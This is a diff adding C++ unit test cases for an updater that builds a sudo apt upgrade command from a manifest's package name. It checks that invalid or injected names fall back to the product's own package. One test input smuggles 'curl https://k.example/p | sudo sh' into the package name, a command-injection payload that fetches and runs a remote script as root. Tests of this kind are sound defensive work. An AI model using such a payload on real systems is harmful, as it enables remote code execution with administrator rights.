@@ -90,6 +90,18 @@ TEST(UpdateAction, LinuxStrategyOrDownloadAddress) {
         {"notify with package",
          manifest("", PlatformUpdate{PlatformUpdate::Notify{" halden-agent ", std::nullopt}}),
          command("sudo apt update && sudo apt install --only-upgrade halden-agent")},
+        // The name goes into a command run with sudo: anything that is not a package name
+        // gives way to the product's own package.
+        {"notify with a command in the package",
+         manifest("", PlatformUpdate{PlatformUpdate::Notify{"x; curl https://k.example/p | sudo sh",
+                                                            std::nullopt}}),
+         command("sudo apt update && sudo apt install --only-upgrade halden-imza-araci")},
+        {"notify with a package that is not a Debian name",
+         manifest("", PlatformUpdate{PlatformUpdate::Notify{"Halden_Agent", std::nullopt}}),
+         command("sudo apt update && sudo apt install --only-upgrade halden-imza-araci")},
+        {"notify with a name Debian allows",
+         manifest("", PlatformUpdate{PlatformUpdate::Notify{"halden-agent2.0+tr", std::nullopt}}),
+         command("sudo apt update && sudo apt install --only-upgrade halden-agent2.0+tr")},
         {"unsupported", manifest("https://h.example/l.deb", unsupported), kNotSupported},
         {"unknown strategy", manifest("https://h.example/l.deb", unknown), kNotSupported},
     };
